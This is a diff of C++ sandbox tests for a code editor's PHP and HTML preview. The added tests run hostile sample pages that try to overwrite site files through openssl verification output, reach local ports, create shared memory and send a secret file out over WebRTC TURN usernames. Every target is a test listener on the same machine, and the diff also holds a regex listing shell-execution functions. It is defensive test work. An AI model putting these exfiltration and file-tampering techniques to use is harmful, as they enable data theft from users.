@@ -15,6 +15,7 @@
 #include "components/KELComponentManager.h"
 #include "kit/UserDefaults.h"
 #include "kit/Log.h"
+#include "kit/NotificationCenter.h"
 #include "preview/KELDocumentURLProtocol.h"
 #include "web/KELDocumentURLSchemeHandler.h"
 #include "web/KELHTMLPreviewManager.h"
@@ -23,6 +24,13 @@
 #include "preview/KELPreviewUtils.h"
 #include "support/PHPPreviewKeys.h"
 #include "support/UtilityFunctions.h"
+#include "support/KELRemoteFilesSites.h"
+#include "preview/KELPreviewSite.h"
+#include "preview/KELSHTMLPreviewGenerator.h"
+#include "checker/KELSyntaxCheck.h"
+#include "checker/KELSyntaxCheckResult.h"
+#include "document/KELSyntaxCheckGeneratorPreview.h"
+#include <QAbstractButton>
 
 #include <QBuffer>
 #include <QImage>
@@ -34,6 +42,7 @@
 #include <QStandardPaths>
 #include <QTcpServer>
 #include <QTcpSocket>
+#include <QNetworkDatagram>
 #include <QUdpSocket>
 #include <QNetworkAccessManager>
 #include <QNetworkProxy>
@@ -93,6 +102,12 @@ protected:
         qunsetenv("KELP_TEST_EDITOR_VARIABLE");
         qputenv("HOME", savedHome);
         PreviewTest::TearDown();
+    }
+    /// Allows the site of the page to load files from the web, as the user does
+    /// from the bar over its preview.
+    static void allowRemoteFiles(const QString& page)
+    {
+        KELRemoteFilesSites::setAllowed(KELPreviewSite::siteName(KELPreviewSite::siteFoldersForPage(page), page), true);
     }
     /// Shows the document in a live preview and waits for the page.
     QWebEnginePage& preview(FakePreviewDocument& document)
@@ -393,8 +408,10 @@ trigger_error('page warning', E_USER_WARNING);
         EXPECT_EQ(got.value(QStringLiteral("write")).toString(), QStringLiteral("refused"));
         EXPECT_FALSE(QFileInfo::exists(home + QStringLiteral("/written.txt")));
         EXPECT_EQ(got.value(QStringLiteral("site")).toString(), QStringLiteral("p { color: rgb(1, 2, 3); }"));
-        // Its temporary folder takes files in the sandbox; without it a page writes none.
-        EXPECT_EQ(got.value(QStringLiteral("temporary")).toString(), sandboxed ? QStringLiteral("written") : QStringLiteral("refused"));
+        // Its temporary folder takes files in the sandbox and where the kernel holds
+        // it without; held by PHP's settings alone a page writes none.
+        EXPECT_EQ(got.value(QStringLiteral("temporary")).toString(),
+            sandboxed || KELPHPSandbox::isFallbackHeldByKernel() ? QStringLiteral("written") : QStringLiteral("refused"));
         // Its site is read-only to it.
         EXPECT_EQ(got.value(QStringLiteral("writeSite")).toString(), QStringLiteral("refused"));
         EXPECT_FALSE(QFileInfo::exists(home + QStringLiteral("/site/written.txt")));
@@ -620,7 +637,7 @@ $try('tempnam', fn() => ($made = @tempnam($site, 'made-')) && dirname($made) ===
 $try('splFile', fn() => @(new SplFileObject("$site/made-spl.txt", 'w'))->fwrite('x') > 0);
 $try('errorLog', fn() => @error_log('x', 3, "$site/made-log.txt"));
 $try('iniErrorLog', fn() => @ini_set('error_log', "$site/made-ini-log.txt") !== false && @ini_set('log_errors', '1') !== false
-  && @error_log('x'));
+  && @error_log('x') && file_exists("$site/made-ini-log.txt"));
 $try('rename', fn() => @rename("$site/keep.txt", "$site/made-renamed.txt") && @rename("$site/made-renamed.txt", "$site/keep.txt"));
 $try('fsockopen', fn() => @fsockopen('127.0.0.1', $port) !== false);
 $try('streamSocket', fn() => @stream_socket_client("tcp://127.0.0.1:$port") !== false);
@@ -675,7 +692,7 @@ echo json_encode($results);
             nullptr, KELPreviewGenerator::StringResult);
         ASSERT_TRUE(waitUntil([&] { return success.has_value(); }));
         EXPECT_FALSE(*success);
-        EXPECT_EQ(generator->failureReason(), QStringLiteral("PHP pages of this site are not run without their sandbox"));
+        EXPECT_EQ(generator->failureReason(), KELPHPSandbox::notRunReason());
     }
     ASSERT_EQ(asked.size(), 1);
     EXPECT_EQ(asked[0].messageText(), QStringLiteral("Run the PHP pages of this site without their sandbox?"));
@@ -705,6 +722,302 @@ echo json_encode($results);
     EXPECT_EQ(QDir(site).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot), siteBefore);
     QCoreApplication::processEvents();
     EXPECT_EQ(connections, connectionsBefore);
+}
+
+// After "Don't Run", every place that would have shown a PHP page of the site
+// says the user chose not to run it without its sandbox and how to run it: the
+// live preview's page, an SSI page's PHP include and Check Document; none blames
+// "an error" or a failed generation.
+TEST_F(HostileSiteTest, AfterDontRunEveryPreviewSaysSoAndHowToRunThePage)
+{
+    KELPHPSandbox::setBubblewrapForTesting(path(QStringLiteral("no-bubblewrap")));
+    kit::Alert::setResponderForTesting([](const kit::Alert& alert) {
+        return kit::Alert::FirstButtonReturn + int(alert.buttonTitles().indexOf(QStringLiteral("Don't Run")));
+    });
+    const QString site = home + QStringLiteral("/site");
+    makeFile(QStringLiteral("home/site/part.php"), "<?php echo 'PART';");
+    makeFile(QStringLiteral("home/site/page.php"), "<?php echo 'saved';");
+    makeFile(QStringLiteral("home/site/page.shtml"), "saved");
+    FakePreviewDocument page(site + QStringLiteral("/page.php"), QStringLiteral("<?php echo 'PAGE';"));
+    FakePreviewDocument ssi(site + QStringLiteral("/page.shtml"), QStringLiteral("a<!--#include virtual=\"part.php\" -->b"));
+    const std::function<QString()> callers[] = {
+        // The live preview shows the generator's reason as the page.
+        [&] {
+            auto generator = KELPreviewGenerator::generatorWithDocument(&page);
+            std::optional<bool> success;
+            generator->generatePreview(
+                [&](KELPreviewGenerator*, bool ok, const std::optional<KELPreviewGeneratorResult>&, void*) { success = ok; },
+                nullptr, KELPreviewGenerator::DataResult);
+            EXPECT_TRUE(waitUntil([&] { return success.has_value(); }));
+            EXPECT_FALSE(success.value_or(true));
+            return generator->failureReason();
+        },
+        [&] { return runPHP(ssi); },
+        [&] {
+            QObject owner;
+            KELSyntaxCheckDocumentAdapter::Functions functions;
+            functions.text = [&] { return page.text; };
+            functions.fileTypeName = [] { return QStringLiteral("PHP"); };
+            functions.preview = [&] { return std::make_unique<KELSyntaxCheckGeneratorPreview>(&page); };
+            KELSyntaxCheck check(KELSyntaxCheckDocumentAdapter::adapterForDocument(&owner, functions));
+            std::shared_ptr<KELSyntaxCheckResult> result;
+            check.setCompletionHandler([&](KELSyntaxCheck*, std::shared_ptr<KELSyntaxCheckResult> r) { result = r; });
+            check.performCheck();
+            EXPECT_TRUE(waitUntil([&] { return result != nullptr; }));
+            const KELSyntaxCheckTypeResult* errors = result ? result->typeResultForType(QStringLiteral("PHP")) : nullptr;
+            return errors && !errors->errors().isEmpty() ? errors->errors().first().description() : QString();
+        },
+    };
+    const char* names[] = { "the live preview", "an SSI page's PHP include", "Check Document" };
+    for (size_t i = 0; i < std::size(callers); ++i) {
+        SCOPED_TRACE(names[i]);
+        const QString said = callers[i]();
+        EXPECT_TRUE(said.contains(KELPHPSandbox::notRunReason())) << said.toStdString();
+        EXPECT_TRUE(said.contains(QStringLiteral("you chose \u201cDon't Run\u201d"))) << said.toStdString();
+        EXPECT_TRUE(said.contains(QLatin1String("to run them, open Kelp Studio again"))) << said.toStdString();
+        EXPECT_FALSE(said.contains(QLatin1String("an error"), Qt::CaseInsensitive)) << said.toStdString();
+        EXPECT_FALSE(said.contains(QLatin1String("generation failed"), Qt::CaseInsensitive)) << said.toStdString();
+        EXPECT_FALSE(said.contains(QLatin1String("PART"))) << said.toStdString();
+    }
+}
+
+// A page that writes through PHP's functions that take a file name (openssl's
+// verification writes the signers' certificates and the signed content where
+// the page says, even when it fails), and that reaches a port of this computer
+// over TCP and UDP (the way a name is looked up), gets none of it, with
+// bubblewrap and without it: there the kernel holds the page (the helper's
+// system-call filter and Landlock), not a list of PHP's functions. It still
+// writes its temporary folder and reads its site. The same page run by PHP as it
+// is (the positive control) overwrites the site's files, makes new ones and
+// reaches both listeners.
+TEST_F(HostileSiteTest, WithOrWithoutBubblewrapAPageWritesNoFileOfItsSiteAndReachesNoPort)
+{
+    QTcpServer tcp;
+    ASSERT_TRUE(tcp.listen(QHostAddress::LocalHost));
+    int connections = 0;
+    QObject::connect(&tcp, &QTcpServer::newConnection, &tcp, [&] {
+        while (QTcpSocket* client = tcp.nextPendingConnection()) {
+            ++connections;
+            client->disconnectFromHost();
+            QObject::connect(client, &QTcpSocket::disconnected, client, &QObject::deleteLater);
+        }
+    });
+    QUdpSocket udp;
+    ASSERT_TRUE(udp.bind(QHostAddress::LocalHost, 0));
+    int datagrams = 0;
+    QObject::connect(&udp, &QUdpSocket::readyRead, &udp, [&] {
+        while (udp.hasPendingDatagrams()) {
+            udp.receiveDatagram();
+            ++datagrams;
+        }
+    });
+    const QString script = QStringLiteral(R"(<?php
+$site = __DIR__; $tmp = sys_get_temp_dir(); $results = []; $tcp = %1; $udp = %2;
+$try = function ($name, $attempt) use (&$results) {
+  try { $results[$name] = $attempt() ? 'done' : 'refused'; } catch (Throwable $e) { $results[$name] = 'refused'; }
+};
+$key = openssl_pkey_new(['private_key_bits' => 2048, 'private_key_type' => OPENSSL_KEYTYPE_RSA]);
+$cert = openssl_csr_sign(openssl_csr_new(['commonName' => 'page'], $key), null, $key, 1);
+$try('temporary', fn() => @file_put_contents("$tmp/in.txt", 'PAGE-CHOSEN') === 11);
+$try('signed', fn() => openssl_pkcs7_sign("$tmp/in.txt", "$tmp/signed.p7", $cert, $key, [], PKCS7_BINARY)
+  && openssl_cms_sign("$tmp/in.txt", "$tmp/signed.cms", $cert, $key, [], OPENSSL_CMS_BINARY));
+$try('pkcs7Verify', function () use ($site, $tmp) {
+  @openssl_pkcs7_verify("$tmp/signed.p7", PKCS7_NOVERIFY, "$site/made-pkcs7.pem", [], null, "$site/precious.html");
+  return file_exists("$site/made-pkcs7.pem") || file_get_contents("$site/precious.html") !== 'PRECIOUS';
+});
+$try('cmsVerify', function () use ($site, $tmp) {
+  @openssl_cms_verify("$tmp/signed.cms", OPENSSL_CMS_NOVERIFY, "$site/made-cms.pem", [], null, "$site/precious2.html");
+  return file_exists("$site/made-cms.pem") || file_get_contents("$site/precious2.html") !== 'PRECIOUS';
+});
+$try('put', fn() => @file_put_contents("$site/made-put.txt", 'x') !== false);
+$try('tcp', fn() => @fsockopen('127.0.0.1', $tcp, $errno, $error, 5) !== false);
+$try('lookupAndConnect', function () use ($tcp) {
+  $found = @socket_addrinfo_lookup('localhost', (string)$tcp, ['ai_family' => AF_INET, 'ai_socktype' => SOCK_STREAM]);
+  return $found && @socket_addrinfo_connect($found[0]) !== false;
+});
+$try('udp', fn() => ($s = @socket_create(AF_INET, SOCK_DGRAM, SOL_UDP)) && @socket_sendto($s, 'q', 1, 0, '127.0.0.1', $udp) === 1);
+$try('udpStream', fn() => ($s = @stream_socket_client("udp://127.0.0.1:$udp")) && @fwrite($s, 'q') === 1);
+$try('read', fn() => file_get_contents("$site/keep.txt") === 'KEEP');
+echo json_encode($results);
+)")
+                               .arg(tcp.serverPort())
+                               .arg(udp.localPort());
+    const QStringList attacks { QStringLiteral("pkcs7Verify"), QStringLiteral("cmsVerify"), QStringLiteral("put"),
+        QStringLiteral("tcp"), QStringLiteral("lookupAndConnect"), QStringLiteral("udp"), QStringLiteral("udpStream") };
+    auto makeSite = [&](const QString& folder) {
+        for (const char* name : { "precious.html", "precious2.html" })
+            makeFile(folder + QLatin1Char('/') + QLatin1String(name), "PRECIOUS");
+        makeFile(folder + QStringLiteral("/keep.txt"), "KEEP");
+        return makeFile(folder + QStringLiteral("/attack.php"), script.toUtf8());
+    };
+    auto siteAsItWas = [&](const QString& folder) {
+        QStringList changed;
+        for (const QString& name : QDir(path(folder)).entryList(QDir::Files | QDir::Hidden)) {
+            QFile file(path(folder) + QLatin1Char('/') + name);
+            file.open(QIODevice::ReadOnly);
+            const QByteArray data = file.readAll();
+            if (name.startsWith(QLatin1String("made-")) || (name.startsWith(QLatin1String("precious")) && data != "PRECIOUS"))
+                changed << name;
+        }
+        return changed;
+    };
+
+    // PHP as it is.
+    const QString control = makeSite(QStringLiteral("control"));
+    QProcess plain;
+    plain.start(kit::UserDefaults::standard().stringValue(KELPHPLocationKey), { QStringLiteral("-f"), control });
+    ASSERT_TRUE(waitUntil([&] { return plain.state() == QProcess::NotRunning; }));
+    const QJsonObject done = printedObject(QString::fromUtf8(plain.readAllStandardOutput()));
+    for (const QString& attack : attacks)
+        EXPECT_EQ(done.value(attack).toString(), QStringLiteral("done")) << "plain PHP could not: " << attack.toStdString();
+    EXPECT_TRUE(waitUntil([&] { return connections >= 2 && datagrams >= 2; }));
+    EXPECT_EQ(siteAsItWas(QStringLiteral("control")).size(), 5) << siteAsItWas(QStringLiteral("control")).join(' ').toStdString();
+
+    struct Case
+    {
+        const char* name;
+        bool sandbox;
+    };
+    for (const Case& c : { Case { "in the sandbox", true }, Case { "without bubblewrap", false } }) {
+        SCOPED_TRACE(c.name);
+        if (c.sandbox && !sandboxRuns())
+            continue;
+        KELPHPSandbox::setBubblewrapForTesting(c.sandbox ? QString() : path(QStringLiteral("no-bubblewrap")));
+        const QString folder = QStringLiteral("home/site-%1").arg(c.sandbox ? 1 : 2);
+        makeFile(folder + QStringLiteral("/index.html"), "<p>index</p>");
+        const QString page = makeSite(folder);
+        const int connectionsBefore = connections;
+        const int datagramsBefore = datagrams;
+        FakePreviewDocument document(page, script);
+        const QString output = runPHP(document);
+        const QJsonObject got = printedObject(output);
+        ASSERT_FALSE(got.isEmpty()) << output.toStdString();
+        // A datagram sent inside the sandbox's own network reaches nothing: the
+        // listener tells.
+        for (const QString& attack : attacks) {
+            if (!c.sandbox || !attack.startsWith(QLatin1String("udp"))) {
+                EXPECT_EQ(got.value(attack).toString(), QStringLiteral("refused")) << attack.toStdString();
+            }
+        }
+        // Held by PHP's settings alone (no Landlock here), a page writes no file at all.
+        const bool heldByKernel = c.sandbox || KELPHPSandbox::isFallbackHeldByKernel();
+        for (const char* kept : { "temporary", "signed", "read" }) {
+            if (heldByKernel || QLatin1String(kept) == QLatin1String("read")) {
+                EXPECT_EQ(got.value(QLatin1String(kept)).toString(), QStringLiteral("done")) << kept << " " << output.toStdString();
+            }
+        }
+        EXPECT_EQ(siteAsItWas(folder), QStringList());
+        QCoreApplication::processEvents();
+        EXPECT_EQ(connections, connectionsBefore);
+        EXPECT_EQ(datagrams, datagramsBefore);
+    }
+    // Without bubblewrap the user was told what the kernel still lets a page do.
+    if (KELPHPSandbox::landlockVersion() >= 1) {
+        EXPECT_TRUE(KELPHPSandbox::fallbackDescription().contains(QLatin1String("held by the kernel")));
+    }
+}
+
+// Every function of PHP that takes a file name or a host, as PHP's own
+// reflection lists them (a parameter named for a file, a folder, a path, a
+// target or output, or a host), called with a name in the site and this
+// computer's listener: with bubblewrap and without it, none writes into the
+// site and none reaches the listener. PHP as it is (the positive control) makes
+// files there through many of them and connects. Look-ups through the name
+// servers are left out: the control would send them off this computer.
+TEST_F(HostileSiteTest, NoPHPFunctionThatTakesAFileOrAHostWritesTheSiteOrReachesAPort)
+{
+    QTcpServer tcp;
+    ASSERT_TRUE(tcp.listen(QHostAddress::LocalHost));
+    int connections = 0;
+    QObject::connect(&tcp, &QTcpServer::newConnection, &tcp, [&] {
+        while (QTcpSocket* client = tcp.nextPendingConnection()) {
+            ++connections;
+            client->disconnectFromHost();
+            QObject::connect(client, &QTcpSocket::disconnected, client, &QObject::deleteLater);
+        }
+    });
+    const QString script = QStringLiteral(R"(<?php
+$site = __DIR__; $port = %1;
+$files = '/(^|_)(file|filename|path|dir|directory|to|target|link|destination|output|content)$/';
+$hosts = '/(^|_)(host|hostname|domain|server|ip)$/';
+$left = '/^(dns_|checkdnsrr$|getmxrr$|gethostbyaddr$|pcntl_|posix_kill$|exec$|shell_exec$|system$|passthru$|proc_open$'
+  . '|popen$|sleep$|usleep$|time_nanosleep$|time_sleep_until$|set_time_limit$|mail$|mb_send_mail$|dl$|tempnam$|session_|header)/';
+$tried = [];
+foreach (get_defined_functions()['internal'] as $name) {
+  if (preg_match($left, $name)) continue;
+  $params = (new ReflectionFunction($name))->getParameters();
+  $named = array_filter($params, fn($p) => preg_match($files, $p->getName()) || preg_match($hosts, $p->getName()));
+  if (!$named) continue;
+  // Up to the last parameter that is named, required, or a port or time-out.
+  $needed = array_filter($params, fn($p) => in_array($p, $named, true) || !$p->isOptional()
+    || in_array($p->getName(), ['port', 'timeout'], true));
+  $last = max(array_map(fn($p) => $p->getPosition(), $needed));
+  $arguments = [];
+  foreach ($params as $p) {
+    if ($p->getPosition() > $last || $p->isVariadic()) break;
+    $pn = $p->getName(); $type = $p->getType();
+    $type = $type instanceof ReflectionNamedType ? $type->getName() : 'string';
+    if (preg_match($files, $pn)) $arguments[] = "$site/made-$name-" . $p->getPosition();
+    elseif (preg_match($hosts, $pn)) $arguments[] = '127.0.0.1';
+    elseif ($pn === 'port') $arguments[] = $port;
+    elseif ($pn === 'timeout') $arguments[] = 1;
+    elseif ($pn === 'mode') $arguments[] = 'x';
+    elseif ($p->isDefaultValueAvailable()) $arguments[] = $p->getDefaultValue();
+    else $arguments[] = match ($type) { 'int' => 0, 'float' => 0.0, 'bool' => false, 'array' => [], default => 'x' };
+  }
+  $tried[] = $name;
+  try { @$name(...$arguments); } catch (Throwable $e) {}
+}
+echo "\n", json_encode(['tried' => $tried]);
+)")
+                               .arg(tcp.serverPort());
+    auto made = [&](const QString& folder) {
+        return QDir(folder).entryList({ QStringLiteral("made-*") }, QDir::AllEntries | QDir::Hidden | QDir::System);
+    };
+    auto triedIn = [](const QString& output) {
+        QStringList names;
+        const qsizetype start = output.lastIndexOf(QLatin1String("{\"tried\""));
+        for (const QJsonValue& name : QJsonDocument::fromJson(output.mid(start).toUtf8()).object().value(QStringLiteral("tried")).toArray())
+            names << name.toString();
+        return names;
+    };
+    // PHP as it is, its temporary files in a folder of the test's.
+    const QString control = makeFile(QStringLiteral("control/every.php"), script.toUtf8());
+    QDir().mkpath(path(QStringLiteral("control-tmp")));
+    QProcess plain;
+    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
+    environment.insert(QStringLiteral("TMPDIR"), path(QStringLiteral("control-tmp")));
+    plain.setProcessEnvironment(environment);
+    plain.setStandardInputFile(QProcess::nullDevice());
+    plain.start(kit::UserDefaults::standard().stringValue(KELPHPLocationKey), { QStringLiteral("-f"), control });
+    ASSERT_TRUE(waitUntil([&] { return plain.state() == QProcess::NotRunning; }, 120000));
+    const QStringList tried = triedIn(QString::fromUtf8(plain.readAllStandardOutput()));
+    for (const char* function : { "file_put_contents", "fopen", "touch", "mkdir", "symlink", "fsockopen", "openssl_pkcs7_verify",
+             "openssl_cms_verify", "socket_addrinfo_lookup" })
+        EXPECT_TRUE(tried.contains(QLatin1String(function))) << function;
+    const QStringList madeByPlain = made(path(QStringLiteral("control")));
+    for (const char* file : { "made-file_put_contents-0", "made-fopen-0", "made-touch-0", "made-mkdir-0" })
+        EXPECT_TRUE(madeByPlain.contains(QLatin1String(file))) << file << ": " << madeByPlain.join(' ').toStdString();
+    EXPECT_TRUE(waitUntil([&] { return connections > 0; }));
+
+    KELPreviewGenerator::setPHPTimeoutForTesting(120000);
+    for (const bool sandbox : { true, false }) {
+        SCOPED_TRACE(sandbox ? "in the sandbox" : "without bubblewrap");
+        if (sandbox && !sandboxRuns())
+            continue;
+        KELPHPSandbox::setBubblewrapForTesting(sandbox ? QString() : path(QStringLiteral("no-bubblewrap")));
+        const QString folder = home + (sandbox ? QStringLiteral("/site-a") : QStringLiteral("/site-b"));
+        makeFile(QStringLiteral("home/") + QFileInfo(folder).fileName() + QStringLiteral("/index.html"), "<p>index</p>");
+        const int connectionsBefore = connections;
+        FakePreviewDocument document(folder + QStringLiteral("/every.php"), script);
+        const QString output = runPHP(document);
+        // Every function was called, but where PHP's settings turned one off.
+        const QStringList calledHere = triedIn(output);
+        EXPECT_GE(calledHere.size(), tried.size() * 9 / 10) << output.right(2000).toStdString();
+        EXPECT_EQ(made(folder), QStringList());
+        QCoreApplication::processEvents();
+        EXPECT_EQ(connections, connectionsBefore);
+    }
 }
 
 // The network of a sandboxed page is its own: no port of this computer answers
@@ -947,52 +1260,157 @@ echo json_encode(['shm' => $fill('/dev/shm'), 'dev' => $fill('/dev'), 'temporary
     EXPECT_LE(temporary, KELPHPSandbox::TemporaryFolderBytes);
 }
 
-// A page reads a file of its site and hands it to WebRTC: a peer connection
-// whose STUN servers are UDP ports of this computer, one a listener waits on.
-// The engine sends them nothing (no request interceptor would see it); the
-// listener does receive a packet the test sends it.
+// Nor does it hold memory outside that folder: System V shared memory (shmop,
+// sysvshm) and memory files outlive no bound of the sandbox, and each way of
+// making one is refused. The same page run by PHP as it is makes each (the
+// positive control), and removes what it made.
+TEST_F(HostileSiteTest, ASandboxedPageMakesNoSharedMemory)
+{
+    if (!sandboxRuns())
+        return;
+    const QByteArray script = R"(<?php
+$bytes = 8 << 20; $results = [];
+$key = 0x4b000000 + getmypid();
+$shm = @shmop_open($key, 'c', 0600, $bytes);
+$results['shmop'] = $shm ? 'made' : 'refused';
+if ($shm) shmop_delete($shm);
+$segment = @shm_attach($key + 1, $bytes, 0600);
+$results['sysvshm'] = $segment ? 'made' : 'refused';
+if ($segment) shm_remove($segment);
+try {
+  // FFI is off without bubblewrap: there memory files are refused either way.
+  $libc = FFI::cdef('int memfd_create(const char *name, unsigned int flags); int ftruncate(int fd, long length); int close(int fd);', 'libc.so.6');
+  $fd = $libc->memfd_create('fill', 0);
+  $results['memfd'] = $fd >= 0 && $libc->ftruncate($fd, $bytes) == 0 ? 'made' : 'refused';
+  if ($fd >= 0) $libc->close($fd);
+} catch (Throwable $e) { $results['memfd'] = 'refused'; }
+echo json_encode($results);
+)";
+    const QStringList ways { QStringLiteral("shmop"), QStringLiteral("sysvshm"), QStringLiteral("memfd") };
+    const QString control = makeFile(QStringLiteral("control/shared.php"), script);
+    QProcess plain;
+    plain.start(kit::UserDefaults::standard().stringValue(KELPHPLocationKey), { QStringLiteral("-f"), control });
+    ASSERT_TRUE(waitUntil([&] { return plain.state() == QProcess::NotRunning; }));
+    const QJsonObject made = printedObject(QString::fromUtf8(plain.readAllStandardOutput()));
+    for (const QString& way : ways)
+        EXPECT_EQ(made.value(way).toString(), QStringLiteral("made")) << "plain PHP could not: " << way.toStdString();
+
+    // In the sandbox, and held by the helper without bubblewrap.
+    for (const bool sandbox : { true, false }) {
+        SCOPED_TRACE(sandbox ? "in the sandbox" : "without bubblewrap");
+        if (!sandbox && KELPHPSandbox::runnerProgram().isEmpty())
+            continue;
+        KELPHPSandbox::setBubblewrapForTesting(sandbox ? QString() : path(QStringLiteral("no-bubblewrap")));
+        FakePreviewDocument document(home + QStringLiteral("/site/shared.php"), QString::fromUtf8(script));
+        const QString output = runPHP(document);
+        const QJsonObject got = printedObject(output);
+        ASSERT_FALSE(got.isEmpty()) << output.toStdString();
+        for (const QString& way : ways)
+            EXPECT_EQ(got.value(way).toString(), QStringLiteral("refused")) << way.toStdString();
+    }
+}
+
+// A page reads a file of its site and hands it to WebRTC: peer connections whose
+// STUN and TURN servers (over UDP and TCP) are ports of this computer that
+// listeners wait on, made in the page, in a frame a script made and in a frame
+// of its own text. No web view of the program has the constructors, so no
+// connection is made and nothing reaches the listeners. The same page in a web
+// view of the engine as it is (the positive control) reaches the TURN server
+// over TCP.
 TEST_F(HostileSiteTest, APageSendsNothingOverWebRTC)
 {
-    QUdpSocket listener;
-    ASSERT_TRUE(listener.bind(QHostAddress::LocalHost, 0));
-    QByteArrayList received;
-    QObject::connect(&listener, &QUdpSocket::readyRead, &listener, [&] {
-        while (listener.hasPendingDatagrams()) {
-            QByteArray datagram(int(listener.pendingDatagramSize()), Qt::Uninitialized);
-            listener.readDatagram(datagram.data(), datagram.size());
-            received << datagram;
+    QUdpSocket udp;
+    ASSERT_TRUE(udp.bind(QHostAddress::LocalHost, 0));
+    QByteArrayList datagrams;
+    QObject::connect(&udp, &QUdpSocket::readyRead, &udp, [&] {
+        while (udp.hasPendingDatagrams()) {
+            QByteArray datagram(int(udp.pendingDatagramSize()), Qt::Uninitialized);
+            udp.readDatagram(datagram.data(), datagram.size());
+            datagrams << datagram;
+        }
+    });
+    QTcpServer tcp;
+    ASSERT_TRUE(tcp.listen(QHostAddress::LocalHost));
+    int connections = 0;
+    QObject::connect(&tcp, &QTcpServer::newConnection, &tcp, [&] {
+        while (QTcpSocket* client = tcp.nextPendingConnection()) {
+            ++connections;
+            QObject::connect(client, &QTcpSocket::disconnected, client, &QObject::deleteLater);
         }
     });
     makeFile(QStringLiteral("home/site/secret.txt"), "SITE-TEXT");
     const QString script = QStringLiteral(R"(<script>
-window.state = 'started';
-fetch('secret.txt').then(r => r.text()).then(text => {
-  // One server per character, its port telling the character, and the listener's.
-  const servers = [{ urls: 'stun:127.0.0.1:%1' }];
-  for (const c of text.trim()) servers.push({ urls: 'stun:127.0.0.1:' + (20000 + c.charCodeAt(0)) });
-  const connection = new RTCPeerConnection({ iceServers: servers });
-  connection.createDataChannel('out');
-  connection.onicegatheringstatechange = () => {
-    if (connection.iceGatheringState === 'complete') window.state = 'gathered';
-  };
-  connection.onicecandidate = e => { if (!e.candidate) window.state = 'gathered'; };
-  return connection.createOffer().then(offer => connection.setLocalDescription(offer));
-}).catch(e => { window.state = 'refused: ' + e; });
-</script>)")
-                               .arg(listener.localPort());
-    FakePreviewDocument document(home + QStringLiteral("/site/page.html"),
-        QStringLiteral("<html><body><p>page</p>") + script + QStringLiteral("</body></html>"));
-    QWebEnginePage& page = preview(document);
-    // The page went as far as it could: candidates gathered (or the engine refused
-    // the connection), or something reached the listener.
-    EXPECT_TRUE(waitUntil([&] {
-        return !received.isEmpty() || evaluate(page, QStringLiteral("window.state")).toString() != QStringLiteral("started");
+window.report = {};
+const servers = text => [{ urls: 'stun:127.0.0.1:%1' },
+  { urls: 'turn:127.0.0.1:%1?transport=udp', username: text, credential: 'x' },
+  { urls: 'turn:127.0.0.1:%2?transport=tcp', username: text, credential: 'x' }];
+const connect = (view, where, text) => {
+  window.report[where] = typeof view.RTCPeerConnection + ' ' + typeof view.webkitRTCPeerConnection
+    + ' ' + typeof view.RTCDataChannel;
+  const Connection = view.RTCPeerConnection || view.webkitRTCPeerConnection;
+  if (!Connection) return;
+  try {
+    const connection = new Connection({ iceServers: servers(text) });
+    connection.createDataChannel('out');
+    // Done once the servers were tried: candidates gathered.
+    pending.push(new Promise(gathered => {
+      connection.onicegatheringstatechange = () => { if (connection.iceGatheringState === 'complete') gathered(); };
     }));
-    EXPECT_TRUE(received.isEmpty()) << received.size() << " packets reached the listener";
-    // The listener hears what is sent to it.
-    QUdpSocket sender;
-    ASSERT_EQ(sender.writeDatagram(QByteArray("control"), QHostAddress::LocalHost, listener.localPort()), 7);
-    EXPECT_TRUE(waitUntil([&] { return received.contains(QByteArray("control")); }));
+    connection.createOffer().then(offer => connection.setLocalDescription(offer));
+  } catch (e) { window.report[where] += ' failed: ' + e; }
+};
+const pending = [];
+const text = fetch('secret.txt').then(r => r.text()).catch(() => 'unread');
+const written = window.length;
+text.then(t => {
+  t = t.trim();
+  connect(window, 'page', t);
+  connect(window[0], 'written frame', t);
+  const blank = document.createElement('iframe'); document.body.appendChild(blank);
+  connect(blank.contentWindow, 'made frame', t);
+  const second = document.createElement('iframe');
+  second.onload = () => connect(window[written + 1], 'made frame, in its load', t);
+  document.body.append(second);
+  connect(window[written + 1], 'made frame, by its index', t);
+  const inner = blank.contentDocument.createElement('iframe'); blank.contentDocument.body.appendChild(inner);
+  connect(window[written][0], 'frame made in a made frame', t);
+  const holder = document.createElement('div'); holder.innerHTML = '<iframe></iframe>'; document.body.appendChild(holder);
+  connect(window[written + 2], 'frame of markup a script set', t);
+  const own = document.createElement('iframe'); own.srcdoc = '<p>frame</p>';
+  own.onload = () => {
+    connect(own.contentWindow, 'frame of its own text', t);
+    Promise.all(pending).then(() => { window.done = true; });
+  };
+  document.body.appendChild(own);
+});
+</script>)")
+                               .arg(udp.localPort())
+                               .arg(tcp.serverPort());
+    const QString html = QStringLiteral("<html><body><p>page</p><iframe></iframe>") + script + QStringLiteral("</body></html>");
+
+    // The engine as it is makes the connection to the TURN server over TCP.
+    {
+        QWebEngineProfile bare;
+        QWebEnginePage control(&bare);
+        control.setHtml(html, QUrl(QStringLiteral("http://control.invalid/")));
+        EXPECT_TRUE(waitUntil([&] { return connections > 0; })) << "the control made no connection";
+        EXPECT_EQ(evaluate(control, QStringLiteral("window.report.page")).toString(),
+            QStringLiteral("function function function"));
+    }
+    QCoreApplication::processEvents();
+    const int connectionsBefore = connections;
+    const qsizetype datagramsBefore = datagrams.size();
+
+    FakePreviewDocument document(home + QStringLiteral("/site/page.html"), html);
+    QWebEnginePage& page = preview(document);
+    ASSERT_TRUE(waitUntil([&] { return evaluate(page, QStringLiteral("window.done === true")).toBool(); }));
+    const QVariantMap report = evaluate(page, QStringLiteral("window.report")).toMap();
+    for (const char* where : { "page", "written frame", "made frame", "made frame, in its load", "made frame, by its index",
+             "frame made in a made frame", "frame of markup a script set", "frame of its own text" })
+        EXPECT_EQ(report.value(QLatin1String(where)).toString(), QStringLiteral("undefined undefined undefined")) << where;
+    QCoreApplication::processEvents();
+    EXPECT_EQ(connections, connectionsBefore);
+    EXPECT_EQ(datagrams.size(), datagramsBefore);
 }
 
 // A web server on this computer that notes every request and answers each with
@@ -1010,6 +1428,7 @@ public:
         m_listening = m_server.listen(QHostAddress::LocalHost);
         QObject::connect(&m_server, &QTcpServer::newConnection, &m_server, [this] {
             while (QTcpSocket* client = m_server.nextPendingConnection()) {
+                ++connections;
                 QObject::connect(client, &QTcpSocket::readyRead, client, [this, client] {
                     const QByteArray line = client->readLine().trimmed();
                     if (line.isEmpty())
@@ -1027,6 +1446,8 @@ public:
     bool isListening() const { return m_listening; }
     QString base() const { return QStringLiteral("http://127.0.0.1:%1/").arg(m_server.serverPort()); }
